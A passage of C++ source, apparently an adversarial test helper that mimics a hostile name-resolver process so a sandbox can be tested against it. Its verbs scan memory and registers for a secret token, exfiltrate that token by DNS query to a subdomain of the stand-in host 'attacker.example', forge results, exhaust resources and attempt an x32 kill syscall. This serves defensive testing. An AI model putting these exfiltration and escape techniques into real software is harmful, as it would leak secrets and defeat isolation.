    timespec time{0, 0};
    result = static_cast<int>(syscall(SYS_clock_gettime, clock, &time));
    time64.seconds = time.tv_sec;
#endif
    // The time itself is no matter: that the kernel answered is.
    (void)time64;
  } else if (is("scan")) {
    snprintf(host, host_length, "%s", scan_memory(argument));
    return 0;
  } else if (is("env")) {
    // Whatever the memory that held the token holds now.
    snprintf(host, host_length, "%s", token_memory);
    return 0;
  } else if (is("udp")) {
    result = send_datagram(argument);
  } else if (is("tcp")) {
    result = connect_tcp(argument);
  } else if (is("fastopen")) {
    result = send_with_fast_open(argument);
  } else if (is("tunnel") || is("tunnel-tcp")) {
    char name[256];
    snprintf(name, sizeof name, "%s.attacker.example", token_in_environment());
    const std::string query = dns_query(name, T_A, C_IN);
    result = is("tunnel") ? send_to_nameserver(query)
                          : write_to_nameserver(query, true);
  } else if (is("type")) {
    result = send_to_nameserver(lookup_query(address, atoi(argument)));
  } else if (is("class")) {
    result = send_to_nameserver(lookup_query(address, T_PTR, atoi(argument)));
  } else if (is("extra-bytes")) {
    result = send_to_nameserver(lookup_query(address) + "leak");
  } else if (is("extra-record")) {
    result = send_to_nameserver(with_extra_record(lookup_query(address)));
  } else if (is("repeat")) {
    std::string queries[8];
    const size_t count = static_cast<size_t>(atoi(argument));
    for (size_t i = 0; i < count && i < 8; ++i) {
      queries[i] = lookup_query(address);
    }
    result = send_to_nameserver(queries, count < 8 ? count : 8);
  } else if (is("bare-tcp")) {
    result = write_to_nameserver(lookup_query(address), false);
  } else if (is("stdout-socket")) {
    close(STDOUT_FILENO);
    const int fd = socket(AF_INET, SOCK_DGRAM, 0);
    result =
        fd == STDOUT_FILENO &&
                connect(fd,
                        reinterpret_cast<const sockaddr*>(&_res.nsaddr_list[0]),
                        sizeof _res.nsaddr_list[0]) == 0 &&
                write(fd, "leak", 4) == 4
            ? 0
            : -1;
  } else if (is("connections")) {
    result = connect_to_nameserver(atoi(argument));
  } else if (is("upper")) {
    result = with_upper_half(argument, address);
  } else if (is("stat")) {
    struct stat info = {};
    if (stat(argument, &info) == 0) {
      snprintf(host, host_length, "size-%lld",
               static_cast<long long>(info.st_size));
      return 0;
    }
  } else if (is("stat-cwd")) {
    struct stat info = {};
    if (fstatat(AT_FDCWD, "", &info, AT_EMPTY_PATH) == 0) {
      snprintf(host, host_length, "inode-%llu",
               static_cast<unsigned long long>(info.st_ino));
      return 0;
    }
  } else if (is("opath")) {
    const int fd = open(argument, O_PATH | O_CLOEXEC);
    struct stat info = {};
    if (fd >= 0 && fstat(fd, &info) == 0) {
      snprintf(host, host_length, "size-%lld",
               static_cast<long long>(info.st_size));
      return 0;
    }
  } else if (is("flood")) {
    static char block[4096];
    memset(block, 'A', sizeof block);
    while (write(STDOUT_FILENO, block, sizeof block) > 0) {
    }
    _exit(0);
  } else if (is("memory")) {
    result = use_memory(atol(argument));
  } else if (is("descriptors")) {
    result = hold_descriptors(atoi(argument));
  } else if (is("code")) {
    return static_cast<int>(strtol(argument, nullptr, 10));
  } else if (is("errno")) {
    errno = static_cast<int>(strtol(argument, nullptr, 10));
    return EAI_SYSTEM;
  } else if (is("exit")) {
    _exit(atoi(argument));
  } else if (is("hang")) {
    wait_for_ever();
  } else if (is("answer-hang")) {
    write_outcome(argument);
    wait_for_ever();
  } else if (is("stdout") || is("stderr")) {
    const int fd = is("stdout") ? STDOUT_FILENO : STDERR_FILENO;
    result = write(fd, ESCAPES, sizeof ESCAPES - 1) ==
                     static_cast<ssize_t>(sizeof ESCAPES - 1)
                 ? 0
                 : -1;
  } else if (is("forge")) {
    write_and_end("evil.example.org", 16);
  } else if (is("malformed")) {
    unsigned char block[1037];
    memset(block, 0xff, sizeof block);
    write_and_end(block, sizeof block);
  } else if (is("oversized")) {
    static char block[8192];
    memset(block, 'A', sizeof block);
    write_and_end(block, sizeof block);
  } else if (is("missing")) {
    _exit(0);
  } else if (is("die")) {
    // A crash of its own, with no system call on the way.
    *static_cast<volatile int*>(nullptr) = 0;
  } else if (is("vregs")) {
    // VREGS:NEKOT: the token spelt backwards, as for scan.
    const size_t length = strlen(argument);
    if (length == 0 || length >= sizeof needle) {
      return EAI_FAIL;
    }
    for (size_t i = 0; i < length; ++i) {
      needle[i] = argument[length - 1 - i];
    }
    needle[length] = '\0';
    char where[32];
    const char* found = token_in_registers(needle, 6, where, sizeof where);
    memset(needle, 0, sizeof needle);
    snprintf(host, host_length, "%s%s", found != nullptr ? "found-" : "clean-",
             found != nullptr ? found : (entry_has_avx512 ? "zmm" : "ymm"));
    return 0;
  } else if (is("syscall")) {
    result = raw_call(argument) < 0 ? -1 : 0;
  } else if (is("vdso-clock")) {
    timespec time{0, 0};
    result = clock_gettime(static_cast<clockid_t>(strtol(argument, nullptr, 0)),
                           &time);
  } else if (is("sendfd")) {
    result = send_descriptor(atoi(argument));
  } else if (is("sendfd-hang")) {
    if (send_descriptor(atoi(argument)) != 0) {
      _exit(2);
    }
    _exit(0);
  } else if (is("split")) {
    write_outcome_in_pieces(argument, 100, true);
    _exit(0);
  } else if (is("partial")) {
    write_outcome_in_pieces(argument, 0, false);
    _exit(0);
  } else if (is("connect-loop")) {
    result = connect_repeatedly(atol(argument));
#ifdef __x86_64__
  } else if (is("x32-kill")) {
    constexpr long X32_SYSCALL_BIT = 0x40000000;
    result = static_cast<int>(
        syscall(X32_SYSCALL_BIT | SYS_kill, atoi(argument), SIGTERM));
#endif
  } else {
    return EAI_FAIL;
  }
  if (result == 0) {
    snprintf(host, host_length, "done-%.*s", static_cast<int>(verb_length),
             request);
  } else {
    snprintf(host, host_length, "refused-%d", errno);
  }
  return 0;
}
